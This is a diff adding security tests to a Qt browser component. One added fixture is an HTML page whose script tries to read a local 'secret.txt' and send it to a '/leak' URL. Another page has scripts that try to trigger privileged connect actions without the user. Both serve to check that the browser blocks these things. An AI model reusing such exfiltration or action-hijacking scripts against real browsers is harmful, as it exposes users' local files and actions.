@@ -7,6 +7,7 @@
 // once for the whole suite.
 #include "formietest.h"
 
+#include "config/dformat.h"
 #include "config/ini.h"
 #include "packages/packagedispatch.h"
 #include "ui/web/formchildie.h"
@@ -22,6 +23,7 @@
 #include <QMenu>
 #include <QProgressBar>
 #include <QTabWidget>
+#include <QTemporaryDir>
 #include <QUrlQuery>
 #include <QWebEngineDownloadRequest>
 #include <QWebEngineProfile>
@@ -33,9 +35,14 @@ TEST_F(FormIETest, ActionLinkRunsItsActionAndThePageStays)
     const QUrl before = w->CurrentChild()->Url();
     server().ClearRequests();
     // A room from a link: the parameter is upper-cased with the action.
+    // Joining connects to a chat server: the user is asked first, with the
+    // action and the page's host named.
     ASSERT_TRUE(userClick(w, "act"));
     ASSERT_TRUE(QTest::qWaitFor([&] { return !rooms.isEmpty(); }, 10000));
     EXPECT_EQ(rooms, QStringList{QStringLiteral("#LOBBY")});
+    EXPECT_EQ(asked,
+              QStringList{DFormat(BrowserText(50), {QStringLiteral("127.0.0.1"), QStringLiteral("AUTOCHAT #LOBBY")}) +
+                          u'|' + BrowserText(51)});
     // The engine's cancelled navigation is over: the page and its state are
     // as before, no error shows, nothing went to the server.
     QTest::qWait(300);
@@ -378,8 +385,8 @@ TEST_F(FormIETest, PageScriptCannotRunAnAction)
 TEST_F(FormIETest, FrameCannotRunAnAction)
 {
     // A frame (maybe of another site) never drives the program, not even
-    // right after the user's Enter in the page, which lets the page itself
-    // follow a link: the frame sends itself to an OPTIONS action link.
+    // right after the user's Enter in the page: the frame sends itself to
+    // an OPTIONS action link.
     TFormIE* w = openWindow(QStringLiteral("framed.html"));
     ASSERT_NE(w, nullptr);
     HandledNavigations handled(w->CurrentChild()->Page());
@@ -447,4 +454,142 @@ TEST_F(FormIETest, TheProfileKeepsItsDataInTheProgramDirectory)
     EXPECT_TRUE(profile->cachePath().startsWith(profile->persistentStoragePath()));
     EXPECT_TRUE(profile->httpUserAgent().endsWith(BrowserUserAgentSuffix())) << profile->httpUserAgent().toStdString();
     EXPECT_TRUE(profile->httpUserAgent().contains(QLatin1String("Chrome/")));
+}
+
+// A page the user opened from the disk (Load) runs its scripts: it reads
+// no other file of this machine (by XMLHttpRequest, fetch or a frame) and
+// sends nothing to the network.
+TEST_F(FormIETest, LocalPageReadsNoOtherLocalFile)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const auto write = [&](const QString& name, const QByteArray& bytes) {
+        QFile f(dir.filePath(name));
+        return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
+    };
+    ASSERT_TRUE(write(QStringLiteral("secret.txt"), "SECRET-4711\n"));
+    const QByteArray leak = server().Url(QStringLiteral("/leak?")).toUtf8();
+    ASSERT_TRUE(write(QStringLiteral("reader.html"), R"(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>reading</title></head><body>
+<iframe id="frame" src="secret.txt"></iframe>
+<script>
+var got = {};
+function report(what, text) {
+  got[what] = String(text).trim() || 'nothing';
+  if (Object.keys(got).length < 3) return;
+  var all = 'xhr=' + got.xhr + ' fetch=' + got.fetch + ' frame=' + got.frame;
+  new Image().src = ')" + leak + R"(' + encodeURIComponent(all);
+  fetch(')" + leak + R"(' + encodeURIComponent(all)).catch(function () {});
+  document.title = all;
+}
+try {
+  var x = new XMLHttpRequest();
+  x.open('GET', 'secret.txt');
+  x.onload = function () { report('xhr', x.responseText); };
+  x.onerror = function () { report('xhr', 'blocked'); };
+  x.send();
+} catch (e) { report('xhr', 'blocked'); }
+fetch('secret.txt').then(function (r) { return r.text(); })
+  .then(function (t) { report('fetch', t); }, function () { report('fetch', 'blocked'); });
+window.onload = function () {
+  var text;
+  try { text = document.getElementById('frame').contentDocument.body.innerText; } catch (e) { text = 'blocked'; }
+  report('frame', text || 'blocked');
+};
+</script></body></html>
+)"));
+    TFormIE* w = openWindow(QStringLiteral("plain.html"));
+    ASSERT_NE(w, nullptr);
+    server().ClearRequests();
+    w->Navigate(QUrl::fromLocalFile(dir.filePath(QStringLiteral("reader.html"))));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return w->CurrentChild()->Title().startsWith(QLatin1String("xhr=")); }, 15000))
+        << w->CurrentChild()->Title().toStdString();
+    const QString seen = w->CurrentChild()->Title();
+    EXPECT_EQ(seen, QStringLiteral("xhr=blocked fetch=blocked frame=blocked"));
+    EXPECT_FALSE(seen.contains(QLatin1String("SECRET")));
+    QTest::qWait(500);
+    for (const QString& r : server().Requests())
+        EXPECT_FALSE(r.contains(QLatin1String("/leak"))) << r.toStdString();
+    closeWindow(w);
+}
+
+// What the user does, and the page's script going to an action link right
+// then: no action runs, nothing is asked. The user's own click or Enter on
+// an action link that connects asks first, naming the action and the host.
+TEST_F(FormIETest, ScriptCannotRunAnActionAfterTheUsersInputElsewhere)
+{
+    const QString hostile = server().Root() + QStringLiteral("/hostileinput.html");
+    QFile page(hostile);
+    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
+    page.write(R"html(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>Hostile input</title>
+<style>div, input { display: block; height: 30px; margin: 4px; }</style></head>
+<body>
+<input id="now" type="text" onkeydown="if (event.key == 'Enter') location.href = '/x?ExecTALVOAction=CONNECT'">
+<input id="later" type="text"
+  onkeyup="if (event.key == 'Enter') setTimeout(function () { location.href = '/x?ExecTALVOAction=AUTOCHAT?%23lobby'; }, 300)">
+<div id="opener" onclick="window.open('/x?ExecTALVOAction=CONNECT')">Not a link: the script opens an action</div>
+<p><a id="decoy" href="plain.html"
+  onclick="event.preventDefault(); location.href = '/x?ExecTALVOAction=CONNECT'">An ordinary link</a></p>
+<p><a id="connect" href="/x?ExecTALVOAction=CONNECT">Connect</a></p>
+</body></html>
+)html");
+    page.close();
+    TFormIE* w = openWindow(QStringLiteral("hostileinput.html"));
+    ASSERT_NE(w, nullptr);
+    const QUrl before = w->CurrentChild()->Url();
+    const auto enterIn = [w](const char* id) {
+        bool focused = false;
+        w->CurrentChild()->Page()->runJavaScript(QStringLiteral("document.getElementById('%1').focus()").arg(id),
+                                                 [&](const QVariant&) { focused = true; });
+        if (!QTest::qWaitFor([&] { return focused; }, 10000))
+            return false;
+        QTest::keyClick(w->CurrentChild()->View()->focusProxy(), Qt::Key_Return);
+        return true;
+    };
+    const struct {
+        const char* what;
+        std::function<bool()> act;
+    } rows[] = {
+        {"Enter in a text field, the action at once", [&] { return enterIn("now"); }},
+        {"Enter in a text field, the action a moment later", [&] { return enterIn("later"); }},
+        {"a click beside any link, a window opened on the action", [&] { return userClick(w, "opener"); }},
+        {"a click on an ordinary link whose script goes to the action", [&] { return userClick(w, "decoy"); }},
+    };
+    const int windows = TFormIE::Windows().size();
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.what);
+        connects = 0;
+        rooms.clear();
+        asked.clear();
+        ASSERT_TRUE(row.act());
+        // The navigation comes (in this page or in the window the script
+        // opened); give the program time to act on it.
+        QTest::qWait(2500);
+        EXPECT_EQ(connects, 0);
+        EXPECT_TRUE(rooms.isEmpty()) << rooms.join(u' ').toStdString();
+        EXPECT_TRUE(asked.isEmpty()) << asked.join(u'\n').toStdString();
+        EXPECT_EQ(w->CurrentChild()->Url(), before);
+        QTest::qWaitFor([&] { return TFormIE::Windows().size() == windows; }, 5000);
+    }
+
+    // The user's own click on the action link: asked, and No leaves it.
+    const QString question =
+        DFormat(BrowserText(50), {QStringLiteral("127.0.0.1"), QStringLiteral("CONNECT")}) + u'|' + BrowserText(51);
+    askAnswer = false;
+    ASSERT_TRUE(userClick(w, "connect"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !asked.isEmpty(); }, 10000));
+    EXPECT_EQ(asked, QStringList{question});
+    EXPECT_EQ(connects, 0);
+    // Yes connects, once per click; so does Enter on the focused link.
+    askAnswer = true;
+    ASSERT_TRUE(userClick(w, "connect"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return connects == 1; }, 10000));
+    ASSERT_TRUE(enterIn("connect"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return connects == 2; }, 10000));
+    QTest::qWait(300);
+    EXPECT_EQ(connects, 2);
+    EXPECT_EQ(asked.size(), 3);
+    EXPECT_EQ(w->CurrentChild()->Url(), before);
+    closeWindow(w);
 }
